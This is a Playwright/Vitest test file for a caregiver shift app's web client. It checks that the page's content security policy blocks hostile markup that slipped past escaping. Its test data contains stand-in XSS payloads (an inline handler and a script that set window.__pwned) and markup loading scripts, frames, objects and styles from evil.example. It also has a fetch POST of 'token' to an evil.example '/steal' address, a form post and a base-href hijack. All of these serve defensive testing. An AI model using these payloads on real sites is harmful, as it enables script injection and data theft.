// The host page's content security policy, in Chromium against the stand-in: the built page
// declares it before any script, and a server text that slipped past the escaping as live
// markup runs nothing: the policy refuses its inline handler, its script and every address
// it would load, post or frame, and the page reports each refusal.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { useAppEnv } from '../../harness/app-env.js';
import type { PolicyViolation } from '../../harness/policy-watch.js';
import { IMG, SCRIPT, watched, type Watched } from '../../harness/hostile-steps.js';
import { idle, signedInPhone } from '../../harness/phone-steps.js';
import { AT_CARMEL, descriptionValue, openCarmelShift, openDetails } from '../../harness/shift-steps.js';

const NOW = '2026-03-04T15:00:00Z';
const env = useAppEnv({ now: NOW });

const INSTRUCTIONS = `Enter by ${IMG} ${SCRIPT}`;

/** The caregiver on the seeded Carmel shift's details, whose instructions carry hostile markup. */
async function onHostileShift(): Promise<Watched> {
  const shift = openCarmelShift(env.standin);
  await env.client.patch('shifts', shift.ShiftID, { ShiftInstructions: INSTRUCTIONS });
  const phone = watched(await signedInPhone(env, 'caregiver', { geolocation: AT_CARMEL, now: NOW }));
  await openDetails(phone, `/caregiverHome/findShifts/shiftsDetail/${shift.ShiftID}`, shift.ShiftID);
  await idle(phone.page);
  expect(await descriptionValue(phone.page, 'Instructions:')).toEqual([INSTRUCTIONS]);
  return phone;
}

/**
 * What an escaping slip would do: the instructions line, shown as text, is written back as
 * markup, and the script element it carries is put into the page as a script would be (one
 * written through innerHTML never runs, policy or not).
 */
function slipInstructions(page: Page): Promise<void> {
  return page.evaluate(() => {
    const line = [...document.querySelectorAll('.shift-description-line')].find((element) => element.textContent?.startsWith('Enter by'))!;
    line.innerHTML = line.textContent ?? '';
    const carried = line.querySelector('script')!;
    const script = document.createElement('script');
    script.textContent = carried.textContent;
    line.append(script);
  });
}

async function refusals(phone: Watched, count: number): Promise<PolicyViolation[]> {
  await expect.poll(() => phone.policyViolations.length, { timeout: 5000 }).toBeGreaterThanOrEqual(count);
  return phone.takePolicyViolations();
}

function pwned(page: Page): Promise<unknown> {
  return page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned);
}

/** Errors beside the policy's refusals (which the policy watch reports) and the 404 of the picture "x". */
function otherErrors(phone: Watched): string[] {
  return phone.errors().filter((error) => !error.startsWith('Failed to load resource: the server responded with a status of 404'));
}

/** Requests to the other site that left the phone (a refused one never reaches the network). */
async function leaving(phone: Watched): Promise<string[]> {
  const sent: string[] = [];
  await phone.context.route('https://evil.example/**', (route) => {
    sent.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  return sent;
}

describe("the host page's content security policy", () => {
  it('is the first element of the built page, before any script, and allows no inline or evaluated script', async () => {
    const phone = await env.newPhone();
    await phone.open('/landing');
    const page = await phone.page.evaluate(() => ({
      first: document.head.firstElementChild?.outerHTML.slice(0, 60) ?? '',
      policies: [...document.querySelectorAll('meta[http-equiv="Content-Security-Policy" i]')].map((meta) => meta.getAttribute('content') ?? ''),
    }));
    expect(page.first).toMatch(/^<meta http-equiv="Content-Security-Policy"/);
    expect(page.policies).toHaveLength(1);
    const directives = new Map(page.policies[0].split(';').map((part) => {
      const [name, ...values] = part.trim().split(/\s+/);
      return [name, values] as const;
    }));
    expect(directives.get('script-src')).not.toContain("'unsafe-inline'");
    expect(directives.get('script-src')).not.toContain("'unsafe-eval'");
    expect(directives.get('object-src')).toEqual(["'none'"]);
    expect(phone.errors()).toEqual([]);
  });

  it('refuses the handler and the script of a server text that slipped out as markup: both are reported and neither runs', async () => {
    const phone = await onHostileShift();
    await slipInstructions(phone.page);

    const refused = await refusals(phone, 2);
    expect(refused).toEqual(
      expect.arrayContaining([
        expect.objectContaining({ directive: 'script-src-attr', blocked: 'inline', sample: expect.stringContaining('window.__pwned=1') }),
        expect.objectContaining({ directive: 'script-src-elem', blocked: 'inline', sample: expect.stringContaining('window.__pwned=1') }),
      ]),
    );
    // The picture itself ("x", an address of the app) may load and fail: that is what fires the handler.
    expect(await phone.page.locator('.shift-description-line img[src="x"]').count()).toBe(1);
    expect(await pwned(phone.page)).toBeUndefined();
    expect(phone.pageDialogs).toEqual([]);
    expect(otherErrors(phone)).toEqual([]);
  });

  // Markup a slipped server text could carry, the directive that stops it and the address it
  // reports (a refused frame or object only by its origin).
  const REFUSED: Array<{ what: string; markup: string; directive: string; blocked: string }> = [
    { what: 'a script from elsewhere', markup: '<script src="https://evil.example/x.js"></script>', directive: 'script-src-elem', blocked: 'https://evil.example/x.js' },
    { what: 'a frame of another site', markup: '<iframe src="https://evil.example/frame"></iframe>', directive: 'frame-src', blocked: 'https://evil.example' },
    { what: 'an embedded object', markup: '<object data="https://evil.example/x.swf"></object>', directive: 'object-src', blocked: 'https://evil.example' },
    { what: 'a picture sent elsewhere', markup: '<img src="https://evil.example/pixel.png" alt="">', directive: 'img-src', blocked: 'https://evil.example/pixel.png' },
    { what: 'a style sheet from elsewhere', markup: '<link rel="stylesheet" href="https://evil.example/x.css">', directive: 'style-src-elem', blocked: 'https://evil.example/x.css' },
    { what: 'an inline style element', markup: '<style>body{display:none}</style>', directive: 'style-src-elem', blocked: 'inline' },
    { what: 'a style attribute', markup: '<b style="display:none">hidden</b>', directive: 'style-src-attr', blocked: 'inline' },
  ];

  it.each(REFUSED)('refuses $what carried by a server text', async ({ markup, directive, blocked }) => {
    const phone = await onHostileShift();
    const requested = await leaving(phone);
    await phone.page.evaluate((html) => {
      // Put in as a script would, so that a script element would load like any other.
      const range = document.createRange();
      range.selectNode(document.querySelector('.shift-description-line')!);
      document.querySelector('.shift-description-line')!.append(range.createContextualFragment(html));
    }, markup);
    const refused = await refusals(phone, 1);
    expect(refused).toEqual([expect.objectContaining({ directive, blocked })]);
    expect(requested).toEqual([]);
    expect(otherErrors(phone)).toEqual([]);
  });

  it('refuses a request, a form post and a base address to another site', async () => {
    const phone = await onHostileShift();
    const requested = await leaving(phone);
    const fetched = await phone.page.evaluate(() =>
      fetch('https://evil.example/steal', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    expect(fetched).toBe('refused');
    await phone.page.evaluate(() => {
      const line = document.querySelector('.shift-description-line')!;
      line.append(document.createRange().createContextualFragment('<base href="https://evil.example/">'));
      const form = document.createElement('form');
      form.action = 'https://evil.example/post';
      form.method = 'post';
      line.append(form);
      form.submit();
    });
    const refused = await refusals(phone, 3);
    expect(refused.map((violation) => [violation.directive, violation.blocked]).sort()).toEqual([
      ['base-uri', 'https://evil.example/'],
      ['connect-src', 'https://evil.example/steal'],
      ['form-action', 'https://evil.example/post'],
    ]);
    expect(requested).toEqual([]);
    expect(phone.page.url()).toContain(`${env.url}/#/caregiverHome/findShifts/shiftsDetail/`);
    expect(otherErrors(phone)).toEqual([]);
  });
});
